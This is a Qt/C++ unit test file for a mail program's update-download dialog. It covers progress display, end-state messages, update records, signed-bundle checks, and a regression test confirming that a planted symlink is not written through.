    const QString victim = m_root.filePath(QStringLiteral("victim-%1.txt").arg(m_case));
    QVERIFY(TestSupport::writeFile(victim, "keep me"));
    // A link named like the package, pointing at a file outside the folder.
    QVERIFY(QFile::link(victim, folder + QStringLiteral("Mailvane.zip")));
    serveBundle(makeSignedBundle("new", m_releaseKey));
    ModalAnswerer answerer;

    QDownloadApp *dialog = nullptr;
    QVERIFY(runDownload(&dialog));
    QCOMPARE(answerer.seen().size(), 0);
    // Writing the package did not go through the link.
    QCOMPARE(TestSupport::readFile(victim), QByteArray("keep me"));
    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("new"));
    QVERIFY(!dialog->OkButton->isHidden());
}

// Two running copies of the program each download into a file of their own:
// the one that fetches a broken package meanwhile leaves the other's alone.
void TstDownloadApp::packagesNeverShared()
{
    if (!OkChildFolder.isEmpty()) {
        // The other copy of the program, whose download fails.
        QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, OkChildFolder);
        SetUpdateDownloadRoot(qEnvironmentVariable("MAILVANE_DOWNLOAD_ROOT"));
        LinkPlistPath = qEnvironmentVariable("MAILVANE_LINK_PLIST");
        BundleInstaller::SetRunningBundlePath(qEnvironmentVariable("MAILVANE_HELD_BUNDLE"));
        SetUpdateRecord(QStringLiteral("Minor"), QStringLiteral("1.0.0.2"), QStringLiteral("Minor Update"));
        ModalAnswerer answerer;
        // The dialog lives on the stack: the child only waits for its one box and prints it for
        // the parent.
        QDownloadApp dialog;
        QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
        std::printf("said: %s\n", qPrintable(answerer.seen().first().text));
        std::fflush(stdout);
        return;
    }

    // The first copy's package arrives half, and the rest when the server
    // is told; nothing else ends that download meanwhile.
    UpdateLimits.transferTimeoutMs = 0;
    UpdateLimits.minimumRate = 0;
    serveBundle(makeSignedBundle("new", m_releaseKey));
    HttpTestServer::Response halves;
    halves.body = TestSupport::readFile(m_root.filePath(QStringLiteral("package-%1.zip").arg(m_case)));
    // The server sends half the body and then holds the connection until released.
    halves.holdAfterBodyBytes = halves.body.size() / 2;
    m_server.setResponse("/updates/Mailvane.zip", halves);
    ModalAnswerer answerer;
    auto *first = new QDownloadApp(m_offer);
    // The guard releases the held response however the case ends.
    const auto released = qScopeGuard([&] { m_server.release("/updates/Mailvane.zip"); });
    // Its package file was made before it asked.
    QTRY_COMPARE_WITH_TIMEOUT(m_server.held("/updates/Mailvane.zip"), 1, TestSupport::WaitLimitMs);

    // The second copy fetches a broken package, which it cannot install.
    m_server.setBody("/updates/Mailvane.zip", "not a package");
    QProcess second;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(QStringLiteral("MAILVANE_OK_CHILD_FOLDER"), m_root.filePath(QStringLiteral("child-second")));
    environment.insert(QStringLiteral("MAILVANE_DOWNLOAD_ROOT"), m_root.filePath(QStringLiteral("var-tmp")));
    environment.insert(QStringLiteral("MAILVANE_LINK_PLIST"), LinkPlistPath);
    environment.insert(QStringLiteral("MAILVANE_HELD_BUNDLE"), m_installed);
    second.setProcessEnvironment(environment);
    // Merged channels, so the output shown on failure includes the child's stderr.
    second.setProcessChannelMode(QProcess::MergedChannels);
    QVERIFY(QDir().mkpath(m_root.filePath(QStringLiteral("child-second"))));
    second.start(QCoreApplication::applicationFilePath(), { QStringLiteral("packagesNeverShared") });
    // The server answers it while this waits.
    QVERIFY(QTest::qWaitFor([&] { return second.state() == QProcess::NotRunning; }, TestSupport::WaitLimitMs));
    const QByteArray output = second.readAll();
    QVERIFY2(second.exitStatus() == QProcess::NormalExit && second.exitCode() == 0, output.constData());
    // The child's box reports a fault of the package it fetched.
    QVERIFY2(output.contains("said: The update package "), output.constData());

    // The first copy's download goes on where it was, and installs.
    m_server.release("/updates/Mailvane.zip");
    // Waits for either end, OK shown or a box, then requires that no box appeared.
    QTRY_VERIFY_WITH_TIMEOUT(!first->OkButton->isHidden() || !answerer.seen().isEmpty(), TestSupport::WaitLimitMs);
    QVERIFY2(answerer.seen().isEmpty(), qPrintable(answerer.seen().value(0).text));
    QCOMPARE(UpdatePackage::marker(m_installed), QByteArray("new"));
    QCOMPARE(leftovers(), QStringList());
}

// Whether all of the label's text lies inside it, laid out as the label lays
// it out, and the label inside its window.
bool TstDownloadApp::showsWhole(const QLabel *label)
{
    // contentsRect leaves out the frame and margins, the room the text really has.
    const QRect inside = label->contentsRect();
    QRectF needed;
    // Rich text is laid out with a QTextDocument in the label's font, at the label's width and
    // without a document margin; the ideal width and the height give the room it needs.
    if (label->textFormat() == Qt::RichText
        || (label->textFormat() == Qt::AutoText && Qt::mightBeRichText(label->text()))) {
        QTextDocument document;
        document.setDocumentMargin(0);
        document.setDefaultFont(label->font());
        document.setHtml(label->text());
        document.setTextWidth(inside.width());
        needed = QRectF(inside.topLeft(), QSizeF(document.idealWidth(), document.size().height()));
    } else {
        // Plain text is measured with the label's own alignment, wrapping only when the label
        // wraps words.
        needed = label->fontMetrics().boundingRect(inside,
                                                   int(label->alignment()) | (label->wordWrap() ? Qt::TextWordWrap : 0),
                                                   label->text());
    }
    // Both the text inside the label and the label inside its parent window must hold.
    return QRectF(inside).contains(needed) && label->parentWidget()->rect().contains(label->geometry());
}

void TstDownloadApp::endStatesAreReadableAndClosable_data()
{
    QTest::addColumn<QString>("end");
    QTest::newRow("failure-program-not-signed") << "unsigned";
    QTest::newRow("failure-connection-broken") << "broken";
    QTest::newRow("refusal-status") << "status";
    QTest::newRow("refusal-package") << "package";
    QTest::newRow("refusal-another-under-way") << "under-way";
    QTest::newRow("success") << "success";
    QTest::newRow("closed-while-downloading") << "closed";
}

// However the download dialog ends, what it says can be read whole, and a
// button on it closes it; closed while it works, it stays closed.
void TstDownloadApp::endStatesAreReadableAndClosable()
{
    QFETCH(QString, end);

    // Only the package row serves a bundle signed with the other key.
    const QString bundle = makeSignedBundle("new", end == QLatin1String("package") ? m_otherKey : m_releaseKey);
    serveBundle(bundle);
    HttpTestServer::Response response;
    // Every row serves a custom response built from the package file, and the row's fault is set
    // on it.
    response.body = TestSupport::readFile(m_root.filePath(QStringLiteral("package-%1.zip").arg(m_case)));
    if (end == QLatin1String("unsigned")) {
        QVERIFY(RemoveTree(m_installed + QStringLiteral("/Contents/_CodeSignature")));
        m_installedBefore = snapshot(m_installed);
    } else if (end == QLatin1String("broken")) {
        response.closeAfterBodyBytes = response.body.size() / 2;
    } else if (end == QLatin1String("status")) {
        // A 404 with an empty body.
        response.status = 404;
        response.reason = "Not Found";
        response.body.clear();
    } else if (end == QLatin1String("closed")) {
        UpdateLimits.minimumRate = 0;
        // Dripped and without a minimum rate, the download is still running when the dialog is
        // closed.
        response.dripIntervalMs = 20;
    }
    m_server.setResponse("/updates/Mailvane.zip", response);
    QObject otherDownload;
    // Another object takes the update turn, so the dialog finds an update under way; the guard
    // hands the turn back whatever happens.
    if (end == QLatin1String("under-way"))
        QVERIFY(TakeUpdateTurn(&otherDownload));
    const auto turnBack = qScopeGuard([&] { ReturnUpdateTurn(&otherDownload); });
    ModalAnswerer answerer;

    auto *dialog = new QDownloadApp(m_offer);
    // Shown as the offer shows it, but not modal, so that only a message box
    // would be the answerer's to close.
    dialog->setWindowModality(Qt::NonModal);
    dialog->show();
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    // The dialog is working while it owns a reply or a thread.
    const auto working = [dialog] { return dialog->findChild<QNetworkReply *>() || dialog->findChild<QThread *>(); };
    if (end == QLatin1String("closed")) {
        QTRY_VERIFY_WITH_TIMEOUT(!dialog->TimeElapsedLabel->text().isEmpty(), TestSupport::WaitLimitMs);
        QVERIFY(dialog->close());
        QTRY_VERIFY_WITH_TIMEOUT(!working(), TestSupport::WaitLimitMs);
        QVERIFY(!dialog->isVisible());
        QCOMPARE(answerer.seen().size(), 0);
        return;
    }
    const bool success = end == QLatin1String("success");
    // Success ends with OK shown and no box; every other end with exactly one box.
    QTRY_VERIFY_WITH_TIMEOUT(!working() && (success ? !dialog->OkButton->isHidden() : answerer.seen().size() == 1),
                             TestSupport::WaitLimitMs);
    QCOMPARE(answerer.seen().size(), success ? 0 : 1);

    QLabel *text = success ? dialog->RestartLabel : dialog->DownLoadProgressLabel;
    QVERIFY(text->isVisible());
    if (!success)
        QCOMPARE(text->text(), answerer.seen().first().text);
    QVERIFY2(showsWhole(text),
             qPrintable(QStringLiteral("%1 in %2x%3").arg(text->text()).arg(text->width()).arg(text->height())));
    // Collects the buttons a user could press; exactly one must exist, inside the dialog and clear
    // of the text.
    QList<QPushButton *> buttons;
    for (QPushButton *button : dialog->findChildren<QPushButton *>()) {
        if (button->isVisible() && button->isEnabled())
            buttons << button;
    }
    QCOMPARE(buttons.size(), 1);
    QVERIFY(dialog->rect().contains(buttons.first()->geometry()));
    QVERIFY(!buttons.first()->geometry().intersects(text->geometry()));
    // OK ends the program, as another case shows.
    if (success) {
        QCOMPARE(buttons.first(), dialog->OkButton);
        return;
    }
    // On a failure the one button closes the dialog and leaves the installed bundle as it was.
    buttons.first()->click();
    QVERIFY(!dialog->isVisible());
    QCOMPARE(snapshot(m_installed), m_installedBefore);
}

void TstDownloadApp::progressTexts_data()
{
    QTest::addColumn<qint64>("received");
    QTest::addColumn<qint64>("total");
    QTest::addColumn<qint64>("seconds");
    QTest::addColumn<QString>("elapsed");
    // Expected texts hold two spaces after "of" and a trailing space, and are compared exactly.
    QTest::addColumn<QString>("rate"); // empty: the label keeps its text

    // 0.50 of 0.50 MB after 2 s: less than one whole MB has arrived, and the row expects no rate
    // text.
    QTest::newRow("half-megabyte-after-2s") << qint64(524288) << qint64(524288) << qint64(2)
                                            << "Time Elapsed: 2 sec (0.50 MB of  0.50 MB copied) " << QString();
    // 3879731 bytes show as 3.70 MB; the rate of 1536 KB/sec matches the 3 whole MB received, 3 ×
    // 1024 over 2 s.
    QTest::newRow("3.7-megabytes-after-2s")
        << qint64(3879731) << qint64(10485760) << qint64(2) << "Time Elapsed: 2 sec (3.70 MB of  10.00 MB copied) "
        << "Transfer Rate: 1536 KB/sec ";
    // Without a length the total shows as 0.00 MB; 3 MB × 1024 over 3 s is 1024 KB/sec.
    QTest::newRow("no-length-sent") << qint64(3145728) << qint64(0) << qint64(3)
                                    << "Time Elapsed: 3 sec (3.00 MB of  0.00 MB copied) "
                                    << "Transfer Rate: 1024 KB/sec ";
    // Zero seconds give no rate text.
    QTest::newRow("within-first-second") << qint64(5242880) << qint64(10485760) << qint64(0)
                                         << "Time Elapsed: 0 sec (5.00 MB of  10.00 MB copied) " << QString();
    // 5368709120 bytes lie past the int range: 5120 MB × 1024 over 10 s is 524288 KB/sec.
    QTest::newRow("beyond-int-range") << qint64(5368709120) << qint64(6442450944) << qint64(10)
                                      << "Time Elapsed: 10 sec (5120.00 MB of  6144.00 MB copied) "
                                      << "Transfer Rate: 524288 KB/sec ";
}

void TstDownloadApp::progressTexts()
{
    QFETCH(qint64, received);
    QFETCH(qint64, total);
    QFETCH(qint64, seconds);
    QFETCH(QString, elapsed);
    QFETCH(QString, rate);

    // Both texts come from static functions, checked without a dialog.
    QCOMPARE(QDownloadApp::TimeElapsedText(received, total, seconds), elapsed);
    QCOMPARE(QDownloadApp::TransferRateText(received, seconds), rate);
}

void TstDownloadApp::progressDisplay()
{
    // The dialog only holds the widgets; the slot is called directly with the values.
    auto *dialog = new QDownloadApp(m_offer);
    dialog->TransferRateLabel->setText(QStringLiteral("earlier"));

    // Within the first second the rate stays as it was.
    dialog->updateDataReadProgress(3879731, 10485760);
    // While the counts fit in int, the bar takes them as they are.
    QCOMPARE(dialog->ExeDownLoadProgressBar->maximum(), 10485760);
    QCOMPARE(dialog->ExeDownLoadProgressBar->value(), 3879731);
    QCOMPARE(dialog->TimeElapsedLabel->text(), QStringLiteral("Time Elapsed: 0 sec (3.70 MB of  10.00 MB copied) "));
    QCOMPARE(dialog->TransferRateLabel->text(), QStringLiteral("earlier"));

    // No length: a busy indicator.
    dialog->updateDataReadProgress(1000, -1);
    // A range of 0 to 0 makes QProgressBar show a busy indicator.
    QCOMPARE(dialog->ExeDownLoadProgressBar->minimum(), 0);
    QCOMPARE(dialog->ExeDownLoadProgressBar->maximum(), 0);

    // Past what the bar counts in int, it still runs from empty to full.
    dialog->updateDataReadProgress(qint64(6442450944), qint64(6442450944));
    // 6442450944 does not fit in int; only a positive maximum and a full bar are required.
    QVERIFY(dialog->ExeDownLoadProgressBar->maximum() > 0);
    QCOMPARE(dialog->ExeDownLoadProgressBar->value(), dialog->ExeDownLoadProgressBar->maximum());
}

void TstDownloadApp::savesUpdateRecord_data()
{
    QTest::addColumn<bool>("rootStoreExists");
    QTest::newRow("root-store-absent") << false;
    QTest::newRow("root-store-present-is-removed") << true;
}

void TstDownloadApp::savesUpdateRecord()
{
    QFETCH(bool, rootStoreExists);
    // A root store holding an older VNo, which the call must remove.
    if (rootStoreExists)
        QVERIFY(TestSupport::writeFile(RootVersionPreferencesPath, "[General]\nVNo=1.0.0.0\n"));
    {
        // The user's store starts with an older record, written when the scope ends.
        QSettings preferences(QStringLiteral("apple"), QStringLiteral("Vanecfg.db"));
        preferences.setValue(QStringLiteral("VInfoType"), QStringLiteral("Major"));
        preferences.setValue(QStringLiteral("VNo"), QStringLiteral("1.0.0.0"));
        preferences.setValue(QStringLiteral("VUpdate"), QStringLiteral("Major Update"));
    }
    // The confirmed offer that the call is to record over the older one.
    SetUpdateRecord(QStringLiteral("Minor"), QStringLiteral("1.0.0.2"), QStringLiteral("Minor Update"));

    QDownloadApp::SaveInstalledUpdateRecord();

    const QSettings preferences(QStringLiteral("apple"), QStringLiteral("Vanecfg.db"));
    QCOMPARE(preferences.value(QStringLiteral("VInfoType")).toString(), QStringLiteral("Minor"));
    QCOMPARE(preferences.value(QStringLiteral("VNo")).toString(), QStringLiteral("1.0.0.2"));
    QCOMPARE(preferences.value(QStringLiteral("VUpdate")).toString(), QStringLiteral("Minor Update"));
    // The store the main window tests at start-up.
    QVERIFY(!QFileInfo::exists(RootVersionPreferencesPath));
}

void TstDownloadApp::okEndsProgramAtOnce()
{
    if (!OkChildFolder.isEmpty()) {
        // The child keeps its settings and download root in the folder the parent made, so the
        // parent can read what OK wrote.
        QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, OkChildFolder);
        SetUpdateDownloadRoot(OkChildFolder);
        SetUpdateRecord(QStringLiteral("Major"), QStringLiteral("2.0.0.0"), QStringLiteral("Major Update"));
        // This program is not signed, so the dialog says that no update can
        // be installed; its OK button works all the same.
        ModalAnswerer answerer;
        auto *dialog = new QDownloadApp;
        // Nothing runs after OK that would remove it.
        m_root.remove();
        // OK must end the process inside this call; a return reaches QFAIL.
        dialog->OkButton->click();
        QFAIL("the program went on after OK");
    }

    QByteArray output;
    const QString folder = runChild(QStringLiteral("okEndsProgramAtOnce"), &output);
    QVERIFY2(!folder.isEmpty(), output.constData());
    // Ended inside the slot: the test it ran never finished.
    QVERIFY2(!output.contains("Totals:"), output.constData());

    // The QSettings path is resolved when the object is made, so it is switched to the child's
    // folder only for that and switched back at once.
    QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, folder);
    const QSettings written(QStringLiteral("apple"), QStringLiteral("Vanecfg.db"));
    QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, m_root.filePath(QStringLiteral("config")));
    // OK wrote the offer set in the child: Major, 2.0.0.0.
    QCOMPARE(written.value(QStringLiteral("VInfoType")).toString(), QStringLiteral("Major"));
    QCOMPARE(written.value(QStringLiteral("VNo")).toString(), QStringLiteral("2.0.0.0"));
    QCOMPARE(written.value(QStringLiteral("VUpdate")).toString(), QStringLiteral("Major Update"));
}

// Runs one test function in a copy of this program, whose OK may end it;
// returns the folder that copy kept its preferences in.
QString TstDownloadApp::runChild(const QString &function, QByteArray *output)
{
    // child-<function> under the temporary root, handed to the child as its folder.
    const QString folder = m_root.filePath(QStringLiteral("child-") + function);
    if (!QDir().mkpath(folder))
        return QString();
    QProcess child;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(QStringLiteral("MAILVANE_OK_CHILD_FOLDER"), folder);
    child.setProcessEnvironment(environment);
    // The child runs only the named function, since QtTest takes test function names as arguments.
    child.start(QCoreApplication::applicationFilePath(), { function });
    // At most two minutes; a child that timed out, crashed or failed gives an empty folder, and
    // its output is logged.
    const bool ended = child.waitForFinished(120000);
    *output = child.readAllStandardOutput();
    if (!ended || child.exitStatus() != QProcess::NormalExit || child.exitCode() != 0) {
        qWarning().noquote() << output->constData() << child.readAllStandardError().constData();
        return QString();
    }
    return folder;
}

void TstDownloadApp::okRefusedDuringConversion()
{
    if (!OkChildFolder.isEmpty()) {
        QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, OkChildFolder);
        SetUpdateDownloadRoot(OkChildFolder);
        SetUpdateRecord(QStringLiteral("Major"), QStringLiteral("2.0.0.0"), QStringLiteral("Major Update"));
        ModalAnswerer answerer;
        auto *dialog = new QDownloadApp;
        // The child is unsigned, so its refusal box comes first and OK is tested from that end
        // state.
        QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);

        // A real conversion, held inside its first progress report.
        SourcePath = OkChildFolder + QStringLiteral("/in.mbox");
        QVERIFY(
            TestSupport::writeFile(SourcePath, "From a@example.com Mon Jan  1 00:00:00 2001\nSubject: one\n\nbody\n"));
        DestinationPath = OkChildFolder;
        IdentityCounter = 1;
        QMessageSavingThread worker;
        worker.sourceFormat = 0;
        worker.targetClient = QStringLiteral("Outlook 2011");
        QSemaphore entered;
        QSemaphore release;
        // Connected without a context object, the handler runs on the emitting worker thread, so
        // the worker blocks inside its first progress report while the window thread stays free.
        connect(&worker, &QMessageSavingThread::Setting, [&](long long) {
            entered.release();
            release.acquire();
        });
        worker.RequestStart();
        QTRY_VERIFY_WITH_TIMEOUT(entered.available() > 0, TestSupport::WaitLimitMs);
        QVERIFY(ConversionRunning);

        // The refusal box is answered, so the click returns and the checks below run.
        answerer.answer(QMessageBox::Ok);
        dialog->OkButton->click();
        QCOMPARE(answerer.seen().size(), 2);
        QCOMPARE(answerer.seen().last().title, QStringLiteral("Mailvane"));
        QCOMPARE(answerer.seen().last().text, RefusalText);
        QCOMPARE(answerer.seen().last().icon, QMessageBox::Warning);
        QCOMPARE(answerer.seen().last().buttons, QMessageBox::StandardButtons(QMessageBox::Ok));
        // While refused, OK recorded nothing.
        QVERIFY(!QSettings(QStringLiteral("apple"), QStringLiteral("Vanecfg.db")).contains(QStringLiteral("VNo")));

        // Lets the conversion finish; once it has, OK must record the update and end the process.
        release.release();
        QVERIFY(worker.wait());
        QVERIFY(!ConversionRunning);
        // Printed before the second click, so the parent learns that the refusal path ran even
        // though the process ends.
        std::printf("refused while converting\n");
        std::fflush(stdout);
        dialog->OkButton->click();
        QFAIL("the program went on after OK");
    }

    QByteArray output;
    const QString folder = runChild(QStringLiteral("okRefusedDuringConversion"), &output);
    QVERIFY2(!folder.isEmpty(), output.constData());
    // The line printed before the second OK proves the refusal was seen; the missing totals prove
    // OK then ended the process.
    QVERIFY2(output.contains("refused while converting"), output.constData());
    QVERIFY2(!output.contains("Totals:"), output.constData());

    // Once the conversion had ended, OK recorded the update and ended the program.
    QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, folder);
    const QSettings written(QStringLiteral("apple"), QStringLiteral("Vanecfg.db"));
    QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, m_root.filePath(QStringLiteral("config")));
    // The record was written only by the second OK, after the conversion had ended.
    QCOMPARE(written.value(QStringLiteral("VNo")).toString(), QStringLiteral("2.0.0.0"));
}

// Each child copy that runChild or the other child cases start enters here too, with its function
// name as argument.
QTEST_MAIN(TstDownloadApp)
#include "tst_downloadapp.moc"
